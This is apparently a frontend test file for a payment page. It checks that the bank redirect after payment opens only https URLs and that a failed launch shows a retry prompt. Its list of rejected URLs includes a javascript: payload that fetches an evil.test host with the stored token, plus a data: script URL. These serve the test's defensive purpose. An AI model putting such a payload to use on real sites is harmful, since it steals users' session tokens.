import { fireEvent, screen, waitFor } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { NavigatorProvider } from '../../../../foundation/navigator/navigator_provider';
import { commonPagesStore } from '../../../../mocks/handlers/common_pages';
import { installUrlLauncher, MemoryUrlLauncher, resetUrlLauncher } from '../../../../plugins/url_launcher/url_launcher';
import { recordGateway, renderPage, setupPageTests } from '../../../../test/page_test_kit';
import QzPaymentPage, { BANK_PAGE_FAILED } from '../QzPaymentPage';
import { QzPaymentInfoModel } from '../qz_payment_info_model';

setupPageTests();

let launcher: MemoryUrlLauncher;
beforeEach(() => {
  launcher = new MemoryUrlLauncher(true);
  installUrlLauncher(launcher);
});
afterEach(() => {
  resetUrlLauncher();
  vi.restoreAllMocks();
});

function paymentModel(): QzPaymentInfoModel {
  const m = QzPaymentInfoModel.fromJson({
    documentCode: 'YD2024001',
    payChannel: 'demoBank',
    platId: 'p1',
    payAmount: 10,
    totalAmount: 10,
    arrReceivePayDetailId: ['r1'],
  });
  m.receivePayDetailInfoLst = [{ id: 'r1' }];
  return m;
}

async function pay(): Promise<void> {
  const { container } = await renderPage(<QzPaymentPage paymentInfoModel={paymentModel()} />);
  const input = container.querySelector('input[type=password]') as HTMLInputElement;
  fireEvent.input(input, { target: { value: '123456' } });
  fireEvent.click(screen.getByRole('button', { name: '支付' }));
}

describe('the bank page jump of a payment answer', () => {
  it.each([
    'javascript:fetch("//evil.test/?"+localStorage.token)//http',
    'http://bank.qz-demo.test/cashier',
    'data:text/html,<script>alert(1)</script>http',
    'file:///data/http',
    'bank://cashier?back=http',
  ])('opens nothing for %j', async (jumpUrl) => {
    commonPagesStore().bankJumpUrl = jumpUrl;
    const gateway = recordGateway();
    await pay();
    await waitFor(() => expect(commonPagesStore().bankPayments).toHaveLength(1));
    await gateway.idle();
    expect(launcher.launched).toEqual([]);
  });

  it('opens an https bank page', async () => {
    commonPagesStore().bankJumpUrl = 'https://bank.qz-demo.test/cashier';
    await pay();
    await waitFor(() => expect(launcher.launched).toEqual(['https://bank.qz-demo.test/cashier']));
  });
});

describe('a bank page that does not open', () => {
  it('is said with a retry, and the payment page stays until it opens', async () => {
    commonPagesStore().bankJumpUrl = 'https://bank.qz-demo.test/cashier';
    let refusals = 1;
    vi.spyOn(launcher, 'launch').mockImplementation(async (url) => {
      if (refusals-- > 0) throw new Error('no browser');
      launcher.launched.push(url);
    });
    const back = vi.spyOn(NavigatorProvider, 'closeDownTo');
    await pay();
    await screen.findByText(BANK_PAGE_FAILED);
    fireEvent.click(screen.getByRole('button', { name: '重试' }));
    await waitFor(() => expect(launcher.launched).toEqual(['https://bank.qz-demo.test/cashier']));
    await waitFor(() => expect(back).toHaveBeenCalledTimes(1));
  });

  it('leaves the page where it is when the retry is declined', async () => {
    commonPagesStore().bankJumpUrl = 'https://bank.qz-demo.test/cashier';
    vi.spyOn(launcher, 'launch').mockRejectedValue(new Error('no browser'));
    const back = vi.spyOn(NavigatorProvider, 'closeDownTo');
    await pay();
    await screen.findByText(BANK_PAGE_FAILED);
    fireEvent.click(screen.getByRole('button', { name: '取消' }));
    await waitFor(() => expect(screen.queryByText(BANK_PAGE_FAILED)).toBeNull());
    expect(back).not.toHaveBeenCalled();
    expect(screen.getByRole('button', { name: '支付' })).toBeTruthy();
  });
});
